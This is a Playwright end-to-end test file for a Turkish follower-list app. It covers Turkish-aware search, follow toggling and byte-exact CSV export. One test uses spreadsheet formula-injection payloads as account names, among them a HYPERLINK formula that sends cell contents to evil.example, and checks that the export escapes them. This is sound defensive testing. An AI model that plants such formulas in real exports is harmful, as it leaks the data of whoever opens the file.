import { readFileSync } from 'node:fs';

import type { Page } from '@playwright/test';

import { openFollowerLists, signIn } from './app';
import { firstFollower } from './faults_helpers';
import { expect, test, type BackendControl } from './fixtures';
import { E2E_BACKEND_URL } from './ports';

const UNFOLLOWERS_TAB = 'Takipten Çıkanlar';
const STRANGERS_TAB = 'Seni Takip Etmeyenler';

/**
 * Only the id and the handle are typed; other fields pass as `unknown`. The id may be text or a
 * number.
 */
type Account = Record<string, unknown> & { TwitterId: number | string; TwitterName: string };

/**
 * `extra` is spread last, so a field given there replaces the default of the same name.
 */
const account = (id: number, handle: string, name: string, extra: object = {}): Account => ({
  TwitterId: id,
  TwitterName: handle,
  TwitterScreenName: name,
  ProfilePhoto: `${E2E_BACKEND_URL}missing/${id}.png`,
  YouDontFollowBack: false,
  DoesntFollowYou: false,
  ...extra,
});

/**
 * Call this before the page asks for the list, since it only sets up the reply. `name` is the last
 * part of the path and `data` keeps its order, which the row checks rely on.
 */
async function scriptList(backend: BackendControl, name: string, data: Account[]) {
  await backend.script({
    method: 'GET',
    path: `/Dashboard/${name}`,
    body: { success: true, message: '', data },
  });
}

/**
 * `exact` matters because Playwright otherwise matches names by substring and ignores case.
 */
const tab = (page: Page, name: string) => page.getByRole('tab', { name, exact: true });
const field = (page: Page) => page.getByRole('searchbox', { name: 'Hesap ara' });

/** The handles of the rows shown in tab page `key`, in order. */
async function shownHandles(page: Page, key: string): Promise<string[]> {
  // The search is limited to one tab page, so rows of another list cannot slip in. `evaluateAll`
  // reads whatever is there at that moment without waiting, so an assertion has to poll this
  // function.
  const labels = await page
    .getByTestId(`follower-tab-${key}`)
    .getByRole('button', { name: /^(Takip Et|Takibi Bırak) @/ })
    .evaluateAll((buttons) => buttons.map((button) => button.getAttribute('aria-label') ?? ''));
  return labels.map((label) => label.replace(/^.* @/, ''));
}

/**
 * Polling gives the list time to filter after typing. `toEqual` compares order as well as content,
 * and an extra row fails it.
 */
async function expectHandles(page: Page, key: string, handles: string[]) {
  await expect.poll(() => shownHandles(page, key)).toEqual(handles);
}

test.describe('searching the follower lists', () => {
  test('finds accounts the Turkish way in every tab, follows from a result, says when none is found', async ({
    page,
    backend,
    request,
    consoleProblems,
  }) => {
    // The follow further down has no scripted reply, so this account comes from the backend's own
    // data instead of using an invented id like 9001.
    const known = (await firstFollower(request, false)) as Account;
    const sule = { ...known, TwitterName: 'sule_sen', TwitterScreenName: 'Şule Şen' };
    // The names mix upper case, dotted and dotless i, and ş, so that the queries below depend on
    // Turkish letter rules. "Plain Person" matches none of them and must stay filtered out.
    await scriptList(backend, 'FollowerList', [
      sule,
      account(9001, 'kaya1', 'AYŞE KAYA'),
      account(9002, 'kedi', 'İstanbul Kedileri'),
      account(9003, 'irmak', 'IRMAK'),
      account(9004, 'plain', 'Plain Person'),
    ]);
    await scriptList(backend, 'UnFollowerList', [
      account(9005, 'cagri', 'Çağrı Öztürk'),
      account(9006, 'mehmet', 'MEHMET ŞEN'),
    ]);
    // The same account is in this list and in the followers, so a follow made in one tab can be
    // checked in the other.
    await scriptList(backend, 'DoesntFollowYouList', [sule, account(9007, 'zeynep', 'Zeynep')]);
    await signIn(page);
    await openFollowerLists(page);
    await expect(page.getByPlaceholder('Hesap ara')).toBeVisible();

    // All four spellings must find "Şule Şen" alone: case makes no difference, and s and ş count
    // as the same letter.
    for (const query of ['sen', 'ŞEN', 'şen', 'Şen']) {
      await field(page).fill(query);
      await expectHandles(page, 'followers', ['sule_sen']);
    }
    for (const [query, handles] of [
      ['istanbul', ['kedi']],
      ['İSTANBUL', ['kedi']],
      ['ırmak', ['irmak']],
      ['@kaya1', ['kaya1']],
      ['ayse', ['kaya1']],
    ] as const) {
      await field(page).fill(query);
      await expectHandles(page, 'followers', [...handles]);
    }

    // The count is told to screen readers once the typing stops.
    await field(page).fill('sen');
    await expect(page.locator('[aria-live="polite"]', { hasText: '1 sonuç' })).toHaveCount(1);

    // A follow in a result flips the account in every list.
    const followers = page.getByTestId('follower-tab-followers');
    await followers.getByRole('button', { name: 'Takip Et @sule_sen' }).click();
    await expect(followers.getByRole('button', { name: 'Takibi Bırak @sule_sen' })).toBeVisible();

    // The text stays when the tab changes, and filters the new tab.
    await tab(page, UNFOLLOWERS_TAB).click();
    await expect(field(page)).toHaveValue('sen');
    // "sen" now matches "MEHMET ŞEN" by name; the handle "mehmet" does not contain it.
    await expectHandles(page, 'unfollowers', ['mehmet']);
    await tab(page, STRANGERS_TAB).click();
    await expectHandles(page, 'doesntFollowYou', ['sule_sen']);
    await expect(
      page.getByTestId('follower-tab-doesntFollowYou').getByRole('button', {
        name: 'Takibi Bırak @sule_sen',
      }),
    ).toBeVisible();

    await field(page).fill('qqq');
    await expect(page.getByText('Sonuç yok', { exact: true })).toBeVisible();

    await page.getByRole('button', { name: 'Aramayı temizle' }).click();
    await expect(field(page)).toHaveValue('');
    // Clearing the field brings back both rows in the order they were scripted.
    await expectHandles(page, 'doesntFollowYou', ['sule_sen', 'zeynep']);
    expect(consoleProblems).toEqual([]);
  });
});

/** The page's day in the sharing tests (its clock starts at noon on it), as file names carry it. */
const SHARE_DAY = '2026-03-05';

async function sharedFile(page: Page) {
  // Start waiting before the click: a download that begins first would be missed. The promise is
  // awaited only after the click, since nothing would trigger it otherwise.
  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: 'Listeyi paylaş' }).click();
  const file = await download;
  const path = await file.path();
  return { name: file.suggestedFilename(), bytes: readFileSync(path) };
}

/**
 * The leading U+FEFF is the byte order mark, written in UTF-8 as the bytes EF BB BF. Lines end in
 * CRLF.
 */
const HEADER = '\uFEFFid,handle,name,follows_you,you_follow\r\n';

/** The follower list as the backend writes it, `id` set in the text as it stands. */
function followerReply(id: string): string {
  // The reply is built as text because a JavaScript number cannot hold the 19-digit id: it would
  // be written out as 1234567890123456800.
  return (
    '{"success":true,"message":"","data":[' +
    `{"TwitterId":${id},"TwitterName":"sule_sen","TwitterScreenName":"Şen, Şule",` +
    '"DoesntFollowYou":true,"YouDontFollowBack":true},' +
    '{"TwitterId":42,"TwitterName":"quote","TwitterScreenName":"Say \\"hi\\"",' +
    '"DoesntFollowYou":false,"YouDontFollowBack":false}]}'
  );
}

/**
 * The quotes inside `idInReply` decide whether the JSON carries text or a number. Both cases must
 * give the same CSV.
 */
const SHARE_CASES = [
  { kind: 'a text id', idInReply: '"1234567890123456789"' },
  // Needs the reply decoder to keep every digit of a number above 2^53.
  { kind: 'a 19-digit number id', idInReply: '1234567890123456789' },
];

test.describe('sharing a list', () => {
  // The file name carries the day: the page's clock starts on a known one and runs on from there.
  test.beforeEach(({ page }) => page.clock.install({ time: new Date(`${SHARE_DAY}T12:00:00`) }));

  for (const { kind, idInReply } of SHARE_CASES) {
    test(`downloads the tab as CSV, byte for byte, with ${kind}`, async ({ page, backend }) => {
      await backend.script({
        method: 'GET',
        path: '/Dashboard/FollowerList',
        raw: followerReply(idInReply),
        contentType: 'application/json; charset=utf-8',
      });
      await backend.script({
        method: 'POST',
        path: '/FollowSystem/Create',
        body: { success: true, message: '', data: true },
      });
      await signIn(page);
      await openFollowerLists(page);
      await expect(page.getByRole('button', { name: 'Takip Et @sule_sen' })).toBeVisible();

      const whole = await sharedFile(page);
      expect(whole.name).toBe(`ombrex-followers-${SHARE_DAY}.csv`);
      const expected =
        HEADER +
        '1234567890123456789,sule_sen,"Şen, Şule",yes,no\r\n' +
        '42,quote,"Say ""hi""",no,yes\r\n';
      expect(whole.bytes.toString('utf8')).toBe(expected);
      expect(whole.bytes.equals(Buffer.from(expected, 'utf8'))).toBe(true);
      expect([...whole.bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);

      // With a search, only what it finds; a follow shows in the file as on the button.
      await field(page).fill('ŞEN');
      await expectHandles(page, 'followers', ['sule_sen']);
      await page.getByRole('button', { name: 'Takip Et @sule_sen' }).click();
      await expect(page.getByRole('button', { name: 'Takibi Bırak @sule_sen' })).toBeVisible();
      const found = await sharedFile(page);
      expect(found.bytes.toString('utf8')).toBe(
        HEADER + '1234567890123456789,sule_sen,"Şen, Şule",yes,yes\r\n',
      );
    });
  }

  test('writes names that read as formulas with a leading quote, so no spreadsheet runs them', async ({
    page,
    backend,
  }) => {
    const names = ['=HYPERLINK("http://evil.example/?"&A1,"x")', '+SUM(1+1)', '@SUM(1)'];
    await scriptList(
      backend,
      'FollowerList',
      names.map((name, index) => account(index + 1, `-cmd${index}`, name)),
    );
    await signIn(page);
    await openFollowerLists(page);
    await expect(page.getByRole('button', { name: 'Takibi Bırak @-cmd2' })).toBeVisible();

    const { bytes } = await sharedFile(page);
    expect(bytes.toString('utf8')).toBe(
      HEADER +
        `1,'-cmd0,"'=HYPERLINK(""http://evil.example/?""&A1,""x"")",no,yes\r\n` +
        "2,'-cmd1,'+SUM(1+1),no,yes\r\n" +
        "3,'-cmd2,'@SUM(1),no,yes\r\n",
    );
  });

  test('names the file after the selected tab', async ({ page, backend }) => {
    void backend;
    await signIn(page);
    await openFollowerLists(page);
    await tab(page, UNFOLLOWERS_TAB).click();
    expect((await sharedFile(page)).name).toBe(`ombrex-unfollowers-${SHARE_DAY}.csv`);
    await tab(page, STRANGERS_TAB).click();
    const strangers = await sharedFile(page);
    expect(strangers.name).toBe(`ombrex-not-following-you-${SHARE_DAY}.csv`);
    expect(strangers.bytes.toString('utf8').startsWith(HEADER)).toBe(true);
  });
});
